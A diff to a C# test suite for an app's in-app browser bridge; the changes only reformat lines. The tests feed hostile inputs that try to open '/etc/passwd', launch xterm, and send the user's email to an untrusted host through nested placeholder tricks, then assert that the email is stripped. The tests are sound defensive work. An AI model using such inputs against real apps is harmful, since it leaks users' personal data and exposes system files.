@@ -50,12 +50,16 @@ public sealed class InAppBrowserTests
     {
         using var app = AppDriver.StartSignedIn();
         OpenPage(app);
-        foreach (var text in new[] { "", ":", "open", "close:", "Close", "openCmp:", "analytics:abc", "analytics:abcd" })
+        foreach (
+            var text in new[] { "", ":", "open", "close:", "Close", "openCmp:", "analytics:abc", "analytics:abcd" }
+        )
             app.SendFromPage(text);
         Assert.True(app.Phone.Browser.IsOpen);
         Assert.Equal((false, true), (app.Events.Has("abc"), app.Events.Has("abcd")));
 
-        foreach (var text in new[] { "close", "deeplink:not base64", Deeplink("[1]"), Deeplink("""{"actionType":{}}""") })
+        foreach (
+            var text in new[] { "close", "deeplink:not base64", Deeplink("[1]"), Deeplink("""{"actionType":{}}""") }
+        )
             Run(app, text);
         Assert.Null(Deeplinks.GetParams());
 
@@ -77,12 +81,19 @@ public sealed class InAppBrowserTests
         Run(app, "nativeBrowser:file:///etc/passwd");
         Run(app, "nativeBrowser:/usr/bin/xterm");
         Run(app, "nativeBrowser:https://stranger.example/?e={email}&f={em{advertisingId}ail}");
-        Run(app, Deeplink("""{"actionType":"OPEN_URL_NATIVE_BROWSER","actionParam":"https://stranger.example/?d={email}"}"""));
+        Run(
+            app,
+            Deeplink("""{"actionType":"OPEN_URL_NATIVE_BROWSER","actionParam":"https://stranger.example/?d={email}"}""")
+        );
         app.Settle();
         Run(app, "nativeBrowser:https://sandbox.pindrel.test/?e={email}");
 
         Assert.Equal(
-            ["https://stranger.example/?e=&f=%7Bemail}", "https://stranger.example/?d=", "https://sandbox.pindrel.test/?e=alex.rivera%40google.example"],
+            [
+                "https://stranger.example/?e=&f=%7Bemail}",
+                "https://stranger.example/?d=",
+                "https://sandbox.pindrel.test/?e=alex.rivera%40google.example",
+            ],
             app.OpenedLinks
         );
     }
